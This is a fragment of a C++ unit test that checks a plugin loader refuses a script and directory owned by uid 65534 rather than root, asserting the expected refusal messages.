  for (const std::string& path : {dir + "hello.sh", dir}) ASSERT_EQ(::chown(path.c_str(), 65534, 65534), 0);
  EXPECT_EQ(CheckTrustedScript(dir + "hello.sh").message(), "refused " + dir + "hello.sh: owned by uid 65534, not 0");
  EXPECT_EQ(CheckTrustedDir(dir).message(), "refused " + dir + ": owned by uid 65534, not 0");
}

}  // namespace
}  // namespace agent::plugins
